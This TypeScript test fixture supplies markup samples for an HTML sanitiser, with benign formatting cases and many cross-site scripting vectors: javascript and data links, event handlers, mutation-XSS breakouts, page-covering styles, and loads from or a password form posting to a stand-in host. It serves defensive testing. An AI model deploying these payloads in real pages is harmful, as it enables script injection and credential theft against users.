// Hostile and benign markup shared by the sanitiser's unit tests and the rich-text browser test.
// Hostile samples try to run script (setting window.__pwned, the title, or calling alert), load
// from an outside host, cover the page or move the web view.

export interface MarkupCase {
  /**
   * Becomes the title of the sample's tests: the runner puts it in place of $name, so 'javascript
   * link' is reported as 'hostile: javascript link'. It is never given to the sanitiser and
   * changes no result. Keep it distinct within its list, since nothing checks for duplicates and
   * two samples under one title can't be told apart in a report. Running tests by name matches
   * part of a title, so 'meta refresh' also selects 'meta refresh in mixed case with blanks'. Say
   * what the markup tries, because the hostile samples share the same assertions.
   */
  name: string;
  /**
   * Markup exactly as the sanitiser receives it, malformed parts included: unclosed tags, missing
   * quotes and odd case are the point of several samples, so tidying them would test something
   * else. Two layers of escapes apply. TypeScript resolves its own first, so java\tscript holds a
   * real tab and \\68ttps a single backslash. Entities stay in the string until the HTML parser
   * decodes them, so the one for code 106 followed by avascript reads as javascript only then. The
   * text also passes through withoutHandlers before parsing, so a handler written plainly inside a
   * tag is already gone, while its element still reaches the parser.
   */
  html: string;
  /** Texts (or markup fragments) the clean result must still hold. */
  keeps: string[];
  /** What the clean result must not hold, beyond the checks every hostile sample gets. */
  drops: RegExp[];
}

/**
 * Host written into the samples that load or link elsewhere. The test looks for it as a plain
 * substring of the whole clean result, so one check covers addresses with and without a scheme, in
 * attributes, styles and text alike. A sample must therefore not show the host in text meant to
 * survive, or the check fails although nothing would load. The samples spell the host out instead
 * of using this constant, so a change here has to be made in them too; otherwise the check looks
 * for a name no sample contains and passes whatever is left in place.
 */
export const OUTSIDE_HOST = 'evil.example';

export const HOSTILE_MARKUP: MarkupCase[] = [
  {
    name: 'event attribute on a picture',
    html: '<p>前文</p><img src="/nope.png" onerror="window.__pwned=1" onload="window.__pwned=1">',
    keeps: ['前文', '<img src="/nope.png">'],
    drops: [/onerror|onload/i],
  },
  {
    name: 'event attributes in mixed case',
    html: '<P OnMouseOver="window.__pwned=1" oNcLiCk="window.__pwned=1">悬停</P><div onfocus="alert(1)" tabindex="0" autofocus>焦点</div>',
    keeps: ['悬停', '焦点'],
    drops: [/on\w+=/i, /autofocus|tabindex/i],
  },
  {
    name: 'javascript link',
    html: '<a href="javascript:window.__pwned=1" class="hostile-link">点我</a>',
    keeps: ['点我'],
    drops: [/href/i, /javascript/i],
  },
  {
    name: 'javascript link in mixed case with blanks',
    html: '<a href=" JaVaScRiPt:window.__pwned=1">甲</a><a href="java\tscript:window.__pwned=1">乙</a>',
    keeps: ['甲', '乙'],
    drops: [/href/i],
  },
  {
    name: 'entity-encoded javascript link',
    html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__pwned=1">丙</a><a href="&#x6A;avascript&colon;alert(1)">丁</a>',
    keeps: ['丙', '丁'],
    drops: [/href/i],
  },
  {
    name: 'data and vbscript links',
    html: '<a href="data:text/html,<script>window.__pwned=1</script>">戊</a><a href="vbscript:msgbox(1)">己</a>',
    keeps: ['戊', '己'],
    drops: [/href/i],
  },
  {
    name: 'script element',
    html: '<p>正文</p><script>window.__pwned=1;document.title="pwned"</script><SCRIPT SRC="https://evil.example/x.js"></SCRIPT>',
    keeps: ['正文'],
    drops: [/script/i, /pwned/],
  },
  {
    name: 'frames',
    html: '<iframe src="https://evil.example/frame"></iframe><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe><frameset><frame src="https://evil.example"></frameset>保留',
    keeps: ['保留'],
    drops: [/frame/i],
  },
  {
    name: 'svg with script',
    html: '前文<svg onload="window.__pwned=1"><script>window.__pwned=1</script><circle r="40"/></svg><svg><a xlink:href="javascript:alert(1)"><text y="20">x</text></a></svg>',
    keeps: ['前文'],
    drops: [/svg|circle|xlink/i],
  },
  {
    name: 'math markup',
    html: '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">',
    keeps: [],
    drops: [/math|mglyph|onerror/i],
  },
  {
    name: 'style element',
    html: '<style>body{display:none} *{background:url(https://evil.example/bg.png)}</style><p>可见</p>',
    keeps: ['可见'],
    drops: [/<style|display|url\(/i],
  },
  {
    name: 'style that covers the page',
    html: '<div class="hostile-cover" style="position:fixed;inset:0;z-index:9999;background:red;color:#fff">覆盖</div>',
    keeps: ['覆盖', 'color: #fff'],
    drops: [/position|inset|z-index|class=/i],
  },
  {
    name: 'style that hides, moves or swallows taps',
    html: '<p style="display:none;visibility:hidden;opacity:0;transform:scale(50);top:0;left:0;pointer-events:none;overflow:hidden;width:300%;height:5000px;margin-top:-9999px;font-size:9999px">文字</p>',
    keeps: ['文字'],
    drops: [
      /display|visibility|opacity|transform|top|left|pointer-events|overflow|width|height|margin|font-size/i,
    ],
  },
  {
    name: 'style that loads from outside',
    html: '<p style="background-image:url(https://evil.example/a.png);color:red">背景</p><p style="color:red;list-style:url(&quot;https://evil.example/b.png&quot;)">列表</p><p style="font-family:x;src:url(\\68ttps://evil.example/c)">转义</p>',
    keeps: ['背景', '列表', '转义', 'color: red'],
    drops: [/url|background-image|\\/i],
  },
  {
    name: 'outside stylesheet and picture sources',
    html: '<link rel="stylesheet" href="https://evil.example/a.css"><img srcset="https://evil.example/s.png 1x"><video poster="https://evil.example/p.png" src="https://evil.example/v.mp4"></video><audio src="https://evil.example/a.mp3"></audio>尾',
    keeps: ['尾'],
    drops: [/link|srcset|video|poster|audio/i],
  },
  {
    name: 'object and embed',
    html: '<object data="https://evil.example/o.swf"><param name="x" value="y"></object><embed src="https://evil.example/e.swf">对象',
    keeps: ['对象'],
    drops: [/object|embed|param/i],
  },
  {
    name: 'form and inputs',
    html: '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password" autofocus onfocus="window.__pwned=1"><button formaction="javascript:alert(1)">提交</button><textarea>t</textarea><select><option>o</option></select></form>',
    keeps: ['提交'],
    drops: [/form|input|button|textarea|select|action/i],
  },
  {
    name: 'meta refresh',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example/">刷新',
    keeps: ['刷新'],
    drops: [/meta|refresh/i],
  },
  {
    name: 'base element that would move relative addresses',
    html: '<base href="https://evil.example/"><img src="/static/empty/default_img.png" alt="基">',
    keeps: ['<img src="/static/empty/default_img.png" alt="基">'],
    drops: [/<base/i],
  },
  {
    name: 'picture sources that are not pictures',
    html: '<img src="javascript:window.__pwned=1"><img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+"><img src="//evil.example/p.png"><img src="/\\evil.example/p.png">图',
    keeps: ['图'],
    drops: [/<img/i],
  },
  ...[
    ['a tab', '/&#9;/evil.example/x.png'],
    ['a newline', '/&#10;/evil.example/x.png'],
    ['a carriage return', '/&#13;/evil.example/x.png'],
    ['a leading form feed', '&#12;//evil.example/x.png'],
    ['leading spaces', '   //evil.example/x.png'],
    ['trailing spaces and controls', '//evil.example/x.png &#1;'],
    ['backslashes', '\\\\evil.example/x.png'],
    ['a slash and a backslash', '\\/evil.example/x.png'],
    ['encoded slashes', '%2F%2Fevil.example/x.png'],
    ['encoded slashes after the scheme', 'https:%2F%2Fevil.example/x.png'],
  ].map(([how, src]): MarkupCase => ({
    name: `picture path that the browser reads as another host: ${how}`,
    html: `<p>路径</p><img src="${src}" alt="外">`,
    keeps: ['路径'],
    drops: [/<img/i],
  })),
  {
    name: 'class and id that would borrow the app styles',
    html: '<div class="van-overlay" id="app">借用</div>',
    keeps: ['借用'],
    drops: [/class|id=/i],
  },
  {
    name: 'template and noscript tricks',
    html: '<template><img src=x onerror="window.__pwned=1"></template><noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></noscript>末',
    keeps: ['末'],
    drops: [/onerror|template|noscript/i],
  },
  ...moreHostileMarkup(),
];

/** Further vectors, each named by what it tries; every one must come out inert. */
function moreHostileMarkup(): MarkupCase[] {
  // Shorthand for one case. Leaving out keeps asks for the marker text 安全, and leaving out drops
  // adds no pattern of its own, so the svg onload shorthand gets keeps ['安全'] and drops []. Such a
  // case is still held to the checks the test runs on each hostile sample, which here reject both
  // the svg tag and onload=. The arguments are positional: a case with its own drops passes keeps
  // as well, even when it equals the default. Defaults are evaluated on each call, so cases share
  // no array. Markup without 安全 needs its own keeps.
  const c = (name: string, html: string, keeps: string[] = ['安全'], drops: RegExp[] = []): MarkupCase => ({
    name,
    html,
    keeps,
    drops,
  });
  // In most samples 安全 stands in its own paragraph ahead of the risky element, so the case holds
  // whether that element's own text is kept or removed; the samples with a style attribute put it
  // inside the styled element, which must lose the harmful declarations but not the text. The
  // breakout samples depend on how raw text ends: inside textarea the first closing tag counts,
  // even where it seems to sit in a title value, so the img after it becomes a real element. The
  // pattern avascript lacks the first letter, so it matches j as letter or entity.
  return [
    c('svg onload shorthand', '<p>安全</p><svg/onload=window.__pwned=1>'),
    c(
      'svg animate that sets a link',
      '<p>安全</p><svg><a><animate attributeName=href values=javascript:window.__pwned=1 /><text y=20>点</text></a></svg>',
    ),
    c(
      'svg use of a data document',
      '<p>安全</p><svg><use href="data:image/svg+xml,<svg id=x xmlns=%22http://www.w3.org/2000/svg%22><image href=1 onerror=window.__pwned=1 /></svg>#x"/></svg>',
    ),
    c(
      'svg foreignObject',
      '<p>安全</p><svg><foreignObject><img src=x onerror=window.__pwned=1></foreignObject></svg>',
    ),
    c(
      'math maction link',
      '<p>安全</p><math><maction actiontype="statusline" xlink:href="javascript:window.__pwned=1">点</maction></math>',
      ['安全'],
      [/xlink|maction/i],
    ),
    c(
      'math annotation-xml mutation',
      '<p>安全</p><math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=window.__pwned=1&gt;">',
    ),
    c(
      'svg style breakout mutation',
      '<p>安全</p><svg></p><style><a id="</style><img src=1 onerror=window.__pwned=1>">',
    ),
    c('comment that closes early', '<p>安全</p><!--><img src=x onerror=window.__pwned=1>-->'),
    c('cdata in html', '<p>安全</p><![CDATA[><img src=x onerror=window.__pwned=1>]]>'),
    c(
      'textarea breakout',
      '<p>安全</p><textarea><img title="</textarea><img src=x onerror=window.__pwned=1>"></textarea>',
      ['安全'],
      [/textarea/i],
    ),
    c(
      'title and xmp breakout',
      '<p>安全</p><title><img title="</title><img src=x onerror=window.__pwned=1>"></title><xmp><img src=x onerror=window.__pwned=1></xmp>',
    ),
    c(
      'noembed and noframes breakout',
      '<p>安全</p><noembed><img title="</noembed><img src=x onerror=window.__pwned=1>"></noembed><noframes><img src=x onerror=window.__pwned=1></noframes>',
    ),
    c(
      'iframe srcdoc',
      '<p>安全</p><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
      ['安全'],
      [/srcdoc/i],
    ),
    c(
      'details ontoggle',
      '<p>安全</p><details open ontoggle="window.__pwned=1"><summary>展开</summary>内容</details>',
    ),
    c(
      'video poster and source errors',
      '<p>安全</p><video poster=x onerror=window.__pwned=1><source onerror="window.__pwned=1"></video>',
      ['安全'],
      [/<video|<source/i],
    ),
    c(
      'audio autoplay handler',
      '<p>安全</p><audio src=x autoplay onloadstart=window.__pwned=1></audio>',
      ['安全'],
      [/<audio/i],
    ),
    c(
      'marquee start handler',
      '<p>安全</p><marquee onstart=window.__pwned=1>滚动</marquee>',
      ['安全'],
      [/marquee/i],
    ),
    c(
      'input autofocus focus handler',
      '<p>安全</p><input autofocus onfocus=window.__pwned=1>',
      ['安全'],
      [/<input/i],
    ),
    c(
      'button formaction',
      '<p>安全</p><form><button formaction="javascript:window.__pwned=1">提交</button></form>',
      ['安全'],
      [/formaction|<button/i],
    ),
    c(
      'link import and prefetch',
      '<p>安全</p><link rel=import href="https://evil.example/x.html"><link rel=prefetch href="https://evil.example/y">',
      ['安全'],
      [/<link/i],
    ),
    c(
      'picture srcset from outside',
      '<p>安全</p><img src="/a.png" srcset="https://evil.example/a.png 2x">',
      ['安全'],
      [/srcset/i],
    ),
    c(
      'picture source element',
      '<p>安全</p><picture><source srcset="https://evil.example/b.png"><img src="/b.png"></picture>',
      ['安全'],
      [/<source|srcset/i],
    ),
    c(
      'link with data address',
      '<p>安全</p><a href="data:text/html,<script>window.__pwned=1</script>">数据</a>',
      ['安全'],
      [/data:text/i],
    ),
    c(
      'link with entity-split scheme',
      '<p>安全</p><a href="jav&#x09;ascript:window.__pwned=1">拆开</a><a href="&#106;avascript:window.__pwned=1">实体</a>',
      ['安全'],
      [/avascript/i],
    ),
    c(
      'picture data address that is not a picture',
      '<p>安全</p><img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">',
      ['安全'],
      [/data:text/i],
    ),
    c(
      'style expression and behaviour',
      '<p style="width:expression(window.__pwned=1);behavior:url(x.htc)">安全</p>',
      ['安全'],
      [/expression|behavior/i],
    ),
    c(
      'style import and font from outside',
      '<p style="background-image:url(https://evil.example/p.png)">安全</p><style>@import "https://evil.example/s.css";</style>',
      ['安全'],
    ),
    c(
      'full-screen fixed overlay by style',
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">安全</div>',
    ),
    c(
      'negative margins that cover other content',
      '<p style="margin-top:-9999px;margin-left:-500px">安全</p>',
      ['安全'],
      [/margin-top:\s*-|margin-left:\s*-/i],
    ),
    c(
      'transform that moves content over the page',
      '<p style="transform:translate(-200px,-900px) scale(20)">安全</p>',
      ['安全'],
      [/transform/i],
    ),
    c(
      'meta refresh in mixed case with blanks',
      '<p>安全</p><META HTTP-EQUIV = "Refresh" CONTENT="0; URL=https://evil.example/">',
    ),
    c('frameset and frame', '<p>安全</p><frameset><frame src="javascript:window.__pwned=1"></frameset>'),
    c(
      'embed of a flash-like object',
      '<p>安全</p><embed src="https://evil.example/x.swf" type="application/x-shockwave-flash">',
      ['安全'],
      [/<embed/i],
    ),
    c(
      'isindex and keygen leftovers',
      '<p>安全</p><isindex action="javascript:window.__pwned=1" type=image src=x onerror=window.__pwned=1><keygen autofocus onfocus=window.__pwned=1>',
      ['安全'],
      [/isindex|keygen/i],
    ),
  ];
}

/**
 * Markup that must come through in usable form, which guards against an allow-list cut too far.
 * There is no drops field, and the test only looks for the keeps fragments. They are matched as
 * exact serialised text: attributes stay in source order, an ampersand in an address is written as
 * its entity, and hr has no slash. So the picture with class, width and src is expected back with
 * width and src in that order and the class gone. Text styles are listed one declaration at a
 * time, so that sample does not depend on how declarations are joined.
 */
export const BENIGN_MARKUP: { name: string; html: string; keeps: string[] }[] = [
  {
    name: 'text formatting',
    html: '<p><b>粗</b><strong>强</strong><i>斜</i><em>重</em><u>下</u><s>删</s><del>除</del><sub>下标</sub><sup>上标</sup><mark>标记</mark><code>代码</code></p>',
    keeps: [
      '<b>粗</b>',
      '<strong>强</strong>',
      '<i>斜</i>',
      '<em>重</em>',
      '<u>下</u>',
      '<s>删</s>',
      '<del>除</del>',
      '<sub>下标</sub>',
      '<sup>上标</sup>',
      '<mark>标记</mark>',
      '<code>代码</code>',
    ],
  },
  {
    name: 'headings, lists, quotes and breaks',
    html: '<h1>一</h1><h3>三</h3><ul><li>甲</li></ul><ol start="2"><li>乙</li></ol><blockquote>引</blockquote><pre>a  b</pre><p>行一<br>行二</p><hr>',
    keeps: [
      '<h1>一</h1>',
      '<h3>三</h3>',
      '<ul><li>甲</li></ul>',
      '<ol start="2"><li>乙</li></ol>',
      '<blockquote>引</blockquote>',
      '<pre>a  b</pre>',
      '行一<br>行二',
      '<hr>',
    ],
  },
  {
    name: 'pictures on the web, on this origin and inline',
    html: '<img src="https://cdn.example.com/a.jpg" alt="网"><img class="wide" width="2000" src="/static/empty/default_img.png"><img src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==">',
    keeps: [
      '<img src="https://cdn.example.com/a.jpg" alt="网">',
      '<img width="2000" src="/static/empty/default_img.png">',
      '<img src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==">',
    ],
  },
  {
    name: 'web links',
    html: '<a href="https://example.com/doc?a=1&amp;b=2" title="说明">文档</a> <a href="http://example.com">旧</a>',
    keeps: [
      '<a href="https://example.com/doc?a=1&amp;b=2" title="说明">文档</a>',
      '<a href="http://example.com">旧</a>',
    ],
  },
  {
    name: 'text styles',
    html: '<p style="color: rgb(255, 0, 0); font-weight: bold; font-size: 16px; text-align: center; text-decoration: underline; margin: 0 auto; padding: 4px 8px; background-color: #ffeeaa">样式</p>',
    keeps: [
      'color: rgb(255, 0, 0)',
      'font-weight: bold',
      'font-size: 16px',
      'text-align: center',
      'text-decoration: underline',
      'margin: 0 auto',
      'padding: 4px 8px',
      'background-color: #ffeeaa',
      '样式',
    ],
  },
  {
    name: 'tables',
    html: '<table style="width: 100%"><thead><tr><th>名</th></tr></thead><tbody><tr><td colspan="2">值</td></tr></tbody></table>',
    keeps: ['<table style="width: 100%">', '<th>名</th>', '<td colspan="2">值</td>'],
  },
  {
    name: 'plain text with entities',
    html: '1 &lt; 2 &amp;&amp; 3 &gt; 2',
    keeps: ['1 &lt; 2 &amp;&amp; 3 &gt; 2'],
  },
];
